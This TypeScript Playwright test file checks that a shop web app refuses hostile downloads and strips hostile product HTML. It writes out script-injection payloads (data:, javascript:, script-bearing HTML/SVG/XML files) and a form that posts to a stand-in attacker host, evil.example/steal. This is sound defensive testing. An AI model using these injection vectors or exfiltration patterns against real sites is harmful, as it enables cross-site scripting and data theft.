import type { Page } from 'playwright-core'
import { describe, expect, test } from 'vitest'
import { productById } from '../../server/data/demo'
import { openMine, signInOnScreen } from './signedIn'
import { DEMO_OWNER, stored, useStandIn } from './support'

// Hostile data against the app: downloaded files, the product's rich text, the user record.

const s = useStandIn()

const topPage = (page: Page) => page.locator('section.page:visible')
const route = (page: Page) => topPage(page).getAttribute('data-route')

/** What a script of a hostile file leaves behind when it runs as a page of the app. */
const PWN = `localStorage.setItem('pelmora:pwned', '1'); document.title = 'pwned'`
const pwned = (page: Page) => page.evaluate(() => localStorage.getItem('pelmora:pwned'))

/** Console errors and the requests to other hosts of one page. */
function watch(page: Page) {
  const errors: string[] = []
  const elsewhere: string[] = []
  page.on('console', (m) => {
    if (m.type() === 'error') errors.push(m.text())
  })
  page.on('request', (r) => {
    if (!r.url().startsWith(s.url) && !r.url().startsWith('data:') && !r.url().startsWith('blob:')) elsewhere.push(r.url())
  })
  return { errors, elsewhere }
}

describe('downloads', () => {
  /** The public page of a quotation file whose detail answers `Path` and `FileName`. */
  async function openFile(page: Page, Path: string, FileName: string) {
    await page.route('**/mobile/MShop/AjaxInquiryFileDetail', (r) =>
      r.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({ result: { Id: 1, Agent: '光谷线缆', Name: '报价', Description: '', Ext: '.pdf', Path, FileName } }),
      }),
    )
    await page.goto(s.url + '#/pages/business/baojiafile?id=1')
    await expect.poll(() => route(page)).toBe('pages/business/baojiafile')
    await page.locator('[data-test="file-link"]').tap()
  }

  test.each([
    ['a data: page', `data:text/html,<script>${PWN}</script>`],
    ['a script address', `javascript:${PWN}`],
    ['a blob address', 'blob:http://127.0.0.1/0d6f'],
    ['another host', 'https://evil.example/price.pdf'],
  ])('%s is refused with a console error: nothing is fetched, opened or run', async (_name, path) => {
    const { page, context } = await s.phone()
    const seen = watch(page)
    const popups: string[] = []
    context.on('page', (p) => popups.push(p.url()))
    let downloads = 0
    page.on('download', () => downloads++)
    await openFile(page, path, 'price.pdf')
    await expect.poll(() => seen.errors.some((e) => e.includes('download refused'))).toBe(true)
    await page.waitForTimeout(800)
    expect({ popups, downloads, elsewhere: seen.elsewhere, pwned: await pwned(page) }).toEqual({ popups: [], downloads: 0, elsewhere: [], pwned: null })
    expect(await page.title()).not.toBe('pwned')
    await context.close()
  })

  test.each([
    ['an HTML page', '/Content/upload/inquiryfile/offer.html', 'text/html', `<script>${PWN}</script>`],
    [
      'an SVG picture with a script',
      '/Content/upload/inquiryfile/offer.svg',
      'image/svg+xml',
      `<svg xmlns="http://www.w3.org/2000/svg"><script>${PWN}</script></svg>`,
    ],
    ['an XML file', '/Content/upload/inquiryfile/offer.xml', 'application/xml', `<x xmlns:h="http://www.w3.org/1999/xhtml"><h:script>${PWN}</h:script></x>`],
  ])('%s on the shop server is saved as a file, never shown as a page', async (_name, path, type, body) => {
    s.app.demo.files.set(path, { type, data: Buffer.from(body) })
    const { page, context } = await s.phone()
    const popups: string[] = []
    context.on('page', (p) => popups.push(p.url()))
    const saved = page.waitForEvent('download')
    await openFile(page, s.url.replace(/\/$/, '') + path, path.split('/').pop()!)
    expect((await saved).suggestedFilename()).toBe(path.split('/').pop())
    await page.waitForTimeout(1000)
    expect(popups).toEqual([])
    expect(await pwned(page)).toBeNull()
    await context.close()
  })

  test('a PDF on the shop server is saved, then shown as a PDF', async () => {
    const path = '/Content/upload/inquiryfile/offer.pdf'
    s.app.demo.files.set(path, { type: 'text/html', data: Buffer.from(`<script>${PWN}</script>`) })
    const { page, context } = await s.phone()
    const saved = page.waitForEvent('download')
    const popup = context.waitForEvent('page')
    await openFile(page, s.url.replace(/\/$/, '') + path, 'offer.pdf')
    expect((await saved).suggestedFilename()).toBe('offer.pdf')
    const shown = await popup
    expect(shown.url()).toMatch(/^blob:/)
    await page.waitForTimeout(500)
    expect(await pwned(page)).toBeNull()
    await context.close()
  })
})

describe('the product rich text', () => {
  test('a form, a link elsewhere and a frame never take the window away; a link on the shop server opens in the web-page screen', async () => {
    productById(s.app.demo, 101)!.Remark =
      '<p>参数</p><form action="https://evil.example/steal" method="get"><input name="q" value="x"><button data-x="send">提交订单</button></form>' +
      '<p><a href="https://evil.example/">官方网站</a></p><iframe src="https://evil.example/frame"></iframe>' +
      '<p><a href="/Content/upload/inquiryfile/spec.jpg">规格书</a></p>'
    const { page, context } = await s.phone()
    const seen = watch(page)
    await page.goto(s.url + '#/pages/goods/goods?id=101')
    await expect.poll(() => route(page)).toBe('pages/goods/goods')
    const remark = topPage(page).locator('[data-test="remark-html"]')
    await expect.poll(() => remark.textContent()).toContain('规格书')
    expect(await remark.locator('form, input, button, iframe').count()).toBe(0)

    const start = page.url()
    await remark.getByText('提交订单').tap()
    await remark.getByText('官方网站').tap()
    await page.waitForTimeout(500)
    expect(page.url()).toBe(start)
    expect(await route(page)).toBe('pages/goods/goods')

    await remark.getByText('规格书').tap()
    await expect.poll(() => route(page)).toBe('pages/common/web-page')
    expect(await topPage(page).locator('iframe').getAttribute('src')).toBe('/Content/upload/inquiryfile/spec.jpg')
    expect(new URL(page.url()).origin).toBe(new URL(s.url).origin)
    expect(seen.elsewhere).toEqual([])
    await context.close()
  })
})

describe('the user record', () => {
  test.each([
    ['a broken text', 'text/html', '<html><body>Server Error</body></html>', '网络异常，请稍后重试'],
    ['an empty text', 'text/plain', '', '网络异常，请稍后重试'],
    ['null', 'application/json', 'null', '网络异常，请稍后重试'],
    ['a refusal record', 'application/json', '{"code":1,"msg":"账号已停用"}', '账号已停用'],
  ])(
    'AjaxUser answering %s after a correct sign-in: the sign-in fails with its reason and the mine tab stays signed out',
    async (_name, contentType, body, reason) => {
      const { page, context } = await s.phone({ position: null })
      await page.route('**/mobile/MInfo/AjaxUser', (r) => r.fulfill({ status: 200, contentType, body }))
      await signInOnScreen(page, s.url, DEMO_OWNER)
      await expect.poll(() => page.getByRole('alert').filter({ hasText: reason }).isVisible()).toBe(true)
      expect(await route(page)).toBe('pages/login/index')
      expect(await stored(page, 'userInfo')).toBe('')
      expect(await stored(page, 'getUserInfoFlag')).toBe('')
      await openMine(page, s.url)
      await expect.poll(() => topPage(page).getByRole('button', { name: '登 录' }).isVisible()).toBe(true)
      expect(await topPage(page).getByText('我的店铺').count()).toBe(0)
      await context.close()
    },
  )
})
